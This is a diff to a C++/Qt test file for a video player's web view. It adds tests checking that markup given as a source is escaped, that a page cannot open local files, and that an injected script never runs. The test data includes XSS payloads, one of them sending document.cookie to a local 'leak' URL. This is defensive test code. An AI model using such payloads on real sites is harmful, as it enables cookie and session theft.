@@ -8,6 +8,7 @@
 #include "tools/service/StandIn.h"
 
 #include <QQmlComponent>
+#include <QTcpServer>
 
 namespace vindemar::test {
 
@@ -23,8 +24,13 @@ TEST(SourceToHtml, PagesForEachKindOfSource)
         {"YouTube:abc123", "Unsupported source: YouTube:abc123"},
         {"media/clip.mp4", "Unsupported source: media/clip.mp4"},
         {"x:<script>alert(1)</script>", "Unsupported source: x:&lt;script&gt;alert(1)&lt;/script&gt;"},
-        {"<p>Ready-made <b>markup</b></p>", "<p>Ready-made <b>markup</b></p>"},
-        {"first line\nsecond line", "first line\nsecond line"},
+        {"<p>Ready-made <b>markup</b></p>",
+         "Unsupported source: &lt;p&gt;Ready-made &lt;b&gt;markup&lt;/b&gt;&lt;/p&gt;"},
+        {"<script>fetch('http://127.0.0.1:9/leak?' + document.cookie)</script>",
+         "Unsupported source: &lt;script&gt;fetch('http://127.0.0.1:9/leak?' + "
+         "document.cookie)&lt;/script&gt;"},
+        {"youtube:abc\n<script>alert(1)</script>",
+         "Unsupported source: youtube:abc\n&lt;script&gt;alert(1)&lt;/script&gt;"},
     };
     for (const auto& example : cases)
         EXPECT_EQ(NewWebViewVideoPlayer::sourceToHtml(example.source), example.page) << example.source;
@@ -51,6 +57,18 @@ TEST(WebAddress, OnlyTheTwoWebSchemesInAnyCase)
 class WebViewPlayer : public MediaScreen {
 protected:
     WebViewPlayer() { settings.setValue("video", "webHost", "127.0.0.1:9"); }
+
+    /// The address of a page that the stand-in serves.
+    QUrl servedPage(const QString& name, const QByteArray& page)
+    {
+        writeFile("content/pages/" + name, page);
+        if (!standIn)
+            standIn.emplace(standin::StandIn::Options{.contentFolder = folder.filePath("content"),
+                                                      .dataFolder = folder.filePath("data")});
+        return standIn->base().resolved(QUrl("/Content/pages/" + name));
+    }
+
+    std::optional<standin::StandIn> standIn;
 
     /// A player in a list of the window's height that scrolls.
     NewWebViewVideoPlayer* playerInList(double top)
@@ -118,7 +136,10 @@ TEST_F(WebViewPlayer, OnAHighResolutionIPadTheViewIsInDevicePixels)
 TEST_F(WebViewPlayer, ShowsAPageThatHidesUnderPopUpsAndComesBack)
 {
     NewWebViewVideoPlayer* player = playerInList(0);
-    player->setSource("<body style='margin:0;background:linear-gradient(90deg,red,blue)'>Harbour</body>");
+    player->setSource(
+        servedPage("harbour.html",
+                   "<body style='margin:0;background:linear-gradient(90deg,red,blue)'>Harbour</body>")
+            .toString());
     const QRectF area(110, 102, 290, 190);
     ASSERT_TRUE(waitFor([&] { return coloursIn(window, area) > 20; }, 20000)) << "the page appears";
 
@@ -153,10 +174,38 @@ TEST_F(WebViewPlayer, APageCannotOpenLocalFiles)
 {
     const QString secret = writeFile("secret.html", "<body style='background:red'>secret</body>");
     NewWebViewVideoPlayer* player = playerInList(0);
-    player->setSource("<script>location.href = 'file://" + secret + "';</script>");
+    const AllowQmlWarnings refusal; // the web engine says what it refused
+    player->setSource(
+        servedPage("away.html", ("<script>location.href = 'file://" + secret + "';</script>").toUtf8())
+            .toString());
     settle();
     QTest::qWait(2000);
     EXPECT_LE(coloursIn(window, QRectF(110, 102, 290, 190)), 2) << "nothing of the file shows";
+}
+
+TEST_F(WebViewPlayer, AScriptGivenAsTheSourceIsShownAsTextAndNeverRuns)
+{
+    QTcpServer spy;
+    ASSERT_TRUE(spy.listen(QHostAddress::LocalHost));
+    int requests = 0;
+    QObject::connect(&spy, &QTcpServer::newConnection, [&] { ++requests; });
+    NewWebViewVideoPlayer* player = playerInList(0);
+    const QRectF area(110, 102, 290, 190);
+    EXPECT_LE(coloursIn(window, area), 2);
+
+    player->setSource(QString("<script>fetch('http://127.0.0.1:%1/leak?' + document.cookie)</script>"
+                              "<body style='background:linear-gradient(90deg,red,blue)'>")
+                          .arg(spy.serverPort()));
+    EXPECT_TRUE(waitFor([&] { return coloursIn(window, area) > 2; }, 20000)) << "the words show";
+    QTest::qWait(1500);
+
+    EXPECT_EQ(requests, 0) << "the script did not run";
+    const QImage shown = window.grabWindow();
+    int coloured = 0;
+    for (int y = 102; y < 292; ++y)
+        for (int x = 110; x < 400; ++x)
+            coloured += qRed(shown.pixel(x, y)) > 200 && qGreen(shown.pixel(x, y)) < 80;
+    EXPECT_EQ(coloured, 0) << "nor did the markup's red";
 }
 
 class VideoPlayerTest : public MediaScreen {
